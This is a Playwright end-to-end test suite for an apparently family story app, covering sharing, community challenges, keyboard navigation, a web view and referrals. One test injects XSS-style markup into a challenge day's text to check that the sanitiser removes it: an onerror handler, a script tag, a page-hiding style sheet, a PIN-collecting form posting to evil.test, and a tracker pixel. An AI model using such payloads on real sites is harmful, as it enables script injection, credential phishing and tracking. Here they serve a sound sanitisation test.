/*
 * Follows a signed-in parent through sharing a quote and a finished story, joining and completing
 * a community challenge, and inviting friends from the referrals page. Each test signs the seeded
 * parent in on the group's own server and starts from the Today screen. Copied links are read back
 * from the clipboard, which needs the permissions granted before each test. Three tests rewrite
 * the challenge calendar's reply on its way to the app; they set that route before signing in, so
 * that the app's first request for the list already gets the changed one.
 */
import { expect, test } from "./fixtures";
import { shownContrast } from "./pages/legibility";
import { ownServer } from "./pages/own-server";
import { FavoritesTab } from "./pages/favorites-tab";
import { LoginPage } from "./pages/login-page";
import { screenSettled } from "./pages/routes-settled";
import { ScreenTab } from "./pages/screen-tabs";
import { clipboardText, CommunityPages, ReferralsPage, SharePage } from "./pages/sharing";
import { StoryPlayer } from "./pages/story-player";
import { StreakDayPage } from "./pages/streak-pages";
import { WebViewPage } from "./pages/web-view-page";

test.describe("sharing, community challenges and referrals", () => {
  const served = ownServer();

  test.beforeEach(async ({ context }) => {
    // Granted for this server's origin alone, in the fresh context each test gets; the copy tests
    // could not read the link back without it.
    await context.grantPermissions(["clipboard-read", "clipboard-write"], { origin: served.url });
  });

  // Signs in and opens Today in one step. The returned tab serves tests that look for its
  // sections; the others need only the screen it leaves open.
  async function signedInToday(page: import("@playwright/test").Page): Promise<ScreenTab> {
    const home = await LoginPage.signInSeededParent(page, served.url);
    return ScreenTab.today(home);
  }

  test("a parent shares the quote of the day and copies its link", async ({ page }) => {
    const today = await signedInToday(page);
    const quote = page.getByTestId("quote-of-the-day");
    await quote.getByRole("button", { name: "Share Quote" }).click();

    const share = new SharePage(page);
    await expect(share.capture.getByTestId("share-card-quote")).toBeVisible();
    // Copying is asynchronous, so the clipboard is polled until the link appears. The pattern is
    // anchored at both ends and wants a date of four, two and two digits, so a month written with
    // one digit would not match.
    await share.target("Copy link").click();
    await expect
      .poll(() => clipboardText(page))
      .toMatch(new RegExp(`^${served.url}\\?quote=\\d{4}-\\d{2}-\\d{2}$`));
    // The parent is told where the link went.
    await expect(page.getByText("Copied to the clipboard")).toBeVisible();
    // The page stays open after a target; close returns to Today.
    await share.close();
    await expect(today.root).toBeVisible();
  });

  test("Escape on the invite that a keyboard join opened leaves the focus on the challenge's card", async ({
    page,
  }) => {
    await signedInToday(page);
    const community = new CommunityPages(page);
    await expect(community.card).toBeVisible({ timeout: 20_000 });
    // press() focuses the button before sending the key, so the invite opens with the keyboard
    // focus on an element that joining then removes.
    await community.card.getByRole("button", { name: "Join Challenge" }).press("Enter");
    await expect(community.invite).toBeVisible();
    await page.keyboard.press("Escape");
    // The sheet has to be gone before the focus is looked at. The search that follows runs among
    // the card's descendants, so the focused element must lie inside the card.
    await expect(community.invite).toHaveCount(0);
    // The Join button is gone: the focus goes to the card it stood on, not to the top of Today.
    await expect(community.card.locator(":focus")).toHaveCount(1);
  });

  test("a parent joins a community challenge from Today, invites friends and completes a day", async ({
    page,
  }) => {
    // A day text carrying markup that would run if it were not sanitised.
    await page.route("**/v8/common/challenge/calendar/app/?*", async (route) => {
      // Fetches the server's real reply, so that the test changes one day's text and leaves the
      // rest as served.
      const response = await route.fetch();
      const list = (await response.json()) as Array<{ days: Array<{ id: number; body: string }> }>;
      for (const day of list.flatMap((c) => c.days))
        if (day.id === 70012)
          day.body +=
            '\n\n<img src="x" onerror="window.__unsafe = 1"><script>window.__unsafe = 2</script>' +
            '\n\n<p style="position:fixed;inset:0">x</p><style>body { visibility: hidden }</style>' +
            '\n\n<form action="https://evil.test/"><input name="pin"><button>Send</button></form>' +
            '\n\n<img src="https://tracker.test/pixel.png">';
      // Keeps the status and headers of the fetched reply and replaces only its body with the
      // changed list.
      await route.fulfill({ response, json: list });
    });
    const today = await signedInToday(page);
    const community = new CommunityPages(page);
    await expect(community.card).toBeVisible({ timeout: 20_000 });
    await expect(community.card.getByRole("heading")).toHaveText("Pray along with Mia");
    await expect(community.card.getByTestId("community-counter")).toHaveText("128 PRAYING");

    await community.card.getByRole("button", { name: "Join Challenge" }).click();
    await expect(community.invite).toBeVisible();
    // The sheet names the first open day of this challenge.
    await expect(community.invite).toContainText("A helping hand has started.");
    // Joining counts the parent too: 128 before the tap, 129 after it.
    await expect(community.card.getByTestId("community-counter")).toHaveText("129 PRAYING");
    // With the Join button gone, a tap on the card opens the challenge, which the test relies on
    // after sharing.
    await expect(community.card.getByRole("button", { name: "Join Challenge" })).toHaveCount(0);
    await screenSettled(page);
    await page.screenshot({ path: "test-results/screenshots/community-invite.png" });

    await community.invite.getByRole("button", { name: "Share" }).click();
    const share = new SharePage(page);
    await expect(share.capture.getByTestId("share-card-challenge")).toContainText("Advent of Kindness");
    // The expected link is built from a path with a leading slash, so it resolves against the
    // server's origin. The comparison is exact: a further query parameter would fail it.
    await share.target("Copy link").click();
    await expect
      .poll(() => clipboardText(page))
      .toBe(new URL("/join-community-challenge?uid=advent-kindness", served.url).href);
    // The share page stays open after a copy, so it has to be closed before the card can be
    // tapped.
    await share.close();

    // The joined card opens the challenge; a text day is completed from its page.
    await community.card.click();
    await expect(community.detail).toBeVisible();
    await expect(
      community.detail.getByRole("button", { name: "Continue with - Share a smile" }),
    ).toBeVisible();
    await expect(community.day("Thank you notes")).toHaveClass(/community-day--closed/);
    await community.day("Kind words").click();
    await expect(community.cover.getByRole("heading", { name: "Kind words" })).toBeVisible();
    // Formatting that belongs to the day's text survives: the bold words are still an element of
    // their own.
    await expect(community.cover.locator("strong")).toHaveText("one kind thing");
    // The picture of the app's own stays; the one from another host is gone.
    await expect(community.cover.locator(".community-cover__body img")).toHaveCount(1);
    await expect(community.cover.locator(".community-cover__body img")).toHaveAttribute("src", "x");
    // The kept image has lost its handler. Its source "x" does not load as a picture, so a handler
    // left in place would have fired.
    await expect(community.cover.locator(".community-cover__body img")).not.toHaveAttribute("onerror");
    await expect(community.cover.locator(".community-cover__body script")).toHaveCount(0);
    // Matches style elements as well as elements carrying a style attribute, which covers both the
    // fixed paragraph and the style sheet added above.
    await expect(community.cover.locator(".community-cover__body :is(style, [style])")).toHaveCount(0);
    await expect(community.cover.locator(".community-cover__body :is(form, input, button)")).toHaveCount(0);
    // Checked a second time for the added sheet's sake: had its rule hiding the body been applied,
    // Playwright would not count the heading as visible.
    await expect(community.cover.getByRole("heading", { name: "Kind words" })).toBeVisible();
    // The image's handler would have set 1 and the script 2; undefined means that neither ran.
    expect(await page.evaluate(() => (window as { __unsafe?: number }).__unsafe)).toBeUndefined();
    await community.cover.getByRole("button", { name: "Completed" }).click();
    await expect(community.detail).toBeVisible();
    await expect(community.day("Kind words").getByRole("img", { name: "Done" })).toBeVisible();
    // Completing one day leaves the others alone: this one is still to do.
    await expect(community.day("A helping hand").getByRole("img", { name: "To do" })).toBeVisible();
    await screenSettled(page);
    // The back arrow over the challenge's picture stands out from it.
    const back = community.detail.getByRole("button", { name: "Back" }).first();
    expect(await shownContrast(back)).toBeGreaterThan(3);
    await page.screenshot({ path: "test-results/screenshots/community-detail.png" });
    void today;
  });

  test("a joined challenge and its days open from the keyboard; a day whose story is missing says so", async ({
    page,
  }) => {
    await page.route("**/v8/common/challenge/calendar/app/?*", async (route) => {
      const response = await route.fetch();
      const list = (await response.json()) as Array<{
        user_status: string;
        days: Array<{ id: number; story_id: number | null }>;
      }>;
      // Changed in the reply only, so the test starts on a joined card without going through Join
      // and its invite sheet.
      for (const challenge of list) challenge.user_status = "joined";
      // A story the catalogue does not (yet) hold.
      for (const day of list.flatMap((c) => c.days)) if (day.id === 70011) day.story_id = 99_999;
      await route.fulfill({ response, json: list });
    });
    await signedInToday(page);
    const community = new CommunityPages(page);
    await expect(community.card).toBeVisible({ timeout: 20_000 });
    const card = community.card.getByRole("button", { name: "Advent of Kindness" });
    await card.focus();
    // Enter goes to whatever holds the focus, so this makes sure that it is the card's button
    // before the key is sent.
    await expect(card).toBeFocused();
    await page.keyboard.press("Enter");
    await expect(community.detail).toBeVisible();

    const day = community.day("A helping hand").getByRole("button");
    await day.focus();
    await expect(day).toBeFocused();
    await page.keyboard.press("Enter");
    await expect(community.cover.getByRole("heading", { name: "A helping hand" })).toBeVisible();
    // Names match on part of the text by default; exact keeps a longer name containing "Begin"
    // from matching too.
    await community.cover.getByRole("button", { name: "Begin", exact: true }).click();
    await expect(
      page.getByText("This day's story can't be opened right now. Please try again later."),
    ).toBeVisible();
    // The failed opening leaves the parent where they were: the day's cover stays, and no story
    // cover is put over it.
    await expect(community.cover).toBeVisible();
    await expect(page.locator("section[data-route='/coverpage_story']")).toHaveCount(0);
    // Nothing was registered: back on the challenge the day is still to do.
    await community.cover.getByRole("button", { name: "Back" }).click();
    await expect(community.day("A helping hand").getByRole("img", { name: "To do" })).toBeVisible();
  });

  test("a link in a day's text opens in the web view, and the app stays open", async ({ page }) => {
    const target = "https://example.com/kindness";
    await page.route("**/v8/common/challenge/calendar/app/?*", async (route) => {
      const response = await route.fetch();
      const list = (await response.json()) as Array<{
        user_status: string;
        days: Array<{ id: number; body: string }>;
      }>;
      for (const challenge of list) challenge.user_status = "joined";
      // Adds a Markdown link as a paragraph of its own to the "Kind words" day, which the test
      // then opens.
      for (const day of list.flatMap((c) => c.days))
        if (day.id === 70012) day.body += `\n\n[Read more](${target})`;
      await route.fulfill({ response, json: list });
    });
    await signedInToday(page);
    const community = new CommunityPages(page);
    await expect(community.card).toBeVisible({ timeout: 20_000 });
    await community.card.click();
    await community.day("Kind words").click();
    await community.cover.getByRole("link", { name: "Read more" }).click();

    await new WebViewPage(page).expectShowing(target);
    // The web view must not have replaced the app in this page. Only origins are compared, so the
    // app is free to change its own path.
    expect(new URL(page.url()).origin).toBe(new URL(served.url).origin);
  });

  test("a parent shares a finished story from its end card as an image", async ({ page }) => {
    // The wait for the download alone may take 120 seconds, so the test needs a longer limit of
    // its own.
    test.setTimeout(180_000);
    const today = await signedInToday(page);
    // The signed-in app downloads the catalogue's stories; the story plays from its package.
    const files = new FavoritesTab(page);
    // Waits until the story's files are on the device. arrayContaining asks for these three and
    // accepts others beside them. The cover's countdown expected below is that of a downloaded
    // story, so the tap has to come after this.
    await expect
      .poll(() => files.files("stories/s101"), { timeout: 120_000 })
      .toEqual(expect.arrayContaining(["cover.svg", "p1.wav", "p2.wav"]));
    const carousel = today.section("referral").getByTestId("referral-carousel");
    await carousel.getByRole("button", { name: "The Star That Listened", exact: true }).click();

    // A downloaded story's cover counts down and opens the player by itself.
    const story = new StoryPlayer(page);
    await expect(story.cover).toBeVisible();
    await expect(story.player).toBeVisible({ timeout: 30_000 });
    // Once the story has played out, the streak day comes first, then the related stories. Both
    // have to be put away in that order to reach the end card.
    const streak = new StreakDayPage(page);
    await expect(streak.root).toBeVisible({ timeout: 30_000 });
    await streak.continueButton.click();
    await expect(story.related).toBeVisible({ timeout: 15_000 });
    await story.related.getByRole("button", { name: "Skip" }).click();

    const endCard = story.player.getByTestId("end-share-card");
    await expect(endCard.getByTestId("story-poster")).toContainText("The Star That Listened");
    await endCard.getByRole("button", { name: "Share with friends" }).click();

    const share = new SharePage(page);
    await expect(share.capture.getByTestId("story-poster")).toContainText("The Star That Listened");
    await screenSettled(page);
    await page.screenshot({ path: "test-results/screenshots/share-story.png" });
    // This browser cannot hand files to a share sheet, so the rendered card is downloaded.
    const download = page.waitForEvent("download");
    // The wait for the download is set up before this tap, as an event fired earlier would be
    // missed.
    await share.target("Instagram").click();
    const file = await download;
    expect(file.suggestedFilename()).toBe("shared_image.png");
    // path() resolves once the download has finished, so the bytes are read from a complete file.
    const bytes = await (await import("node:fs/promises")).readFile((await file.path())!);
    // The first four bytes of the PNG signature, 0x89 followed by the letters PNG: the content is
    // checked, not just the file name.
    expect([...bytes.subarray(0, 4)]).toEqual([0x89, 0x50, 0x4e, 0x47]);

    // The story's own short link goes to the clipboard, and opened in the browser it leads to the story.
    await share.target("Copy link").click();
    await expect(page.getByText("Copied to the clipboard")).toBeVisible();
    // Read once, without polling, because the message awaited just before tells that the copy is
    // done.
    const link = await clipboardText(page);
    expect(link).toMatch(new RegExp(`^${served.url}short-links/\\w+$`));
    // A page of the same context shares its storage with the first one, so the link opens beside
    // the parent's running app rather than in a fresh browser profile.
    const opened = await page.context().newPage();
    await opened.goto(link);
    await expect(
      new StoryPlayer(opened).cover.getByRole("heading", { name: "The Star That Listened" }),
    ).toBeVisible({
      timeout: 20_000,
    });
    await opened.close();
  });

  test("a parent opens the referrals page from Today and copies the invite", async ({ page }) => {
    const today = await signedInToday(page);
    const section = today.section("referral");
    await expect(section.getByTestId("referral-carousel")).toContainText("Stories to share");
    await section.getByRole("button", { name: "Invite friends" }).click();

    const referrals = new ReferralsPage(page);
    await expect(referrals.root.getByRole("heading", { level: 1 })).toContainText("Invite your friends");
    await expect(referrals.count).toHaveText("2");
    await screenSettled(page);
    await page.screenshot({ path: "test-results/screenshots/referrals.png" });
    // Looked up inside the referrals page, as the section on Today has a button of the same name.
    // The copied text may begin freely, but must end with a colon, two spaces and the link with
    // its code and type.
    await referrals.root.getByRole("button", { name: "Invite friends" }).click();
    // Without a share sheet the invite goes to the clipboard.
    await expect
      .poll(() => clipboardText(page))
      .toMatch(new RegExp(`: {2}${served.url}user-referral/home\\?code=LAURA7&type=parent$`));
    await expect(page.getByText("Copied to the clipboard")).toBeVisible();
  });
});
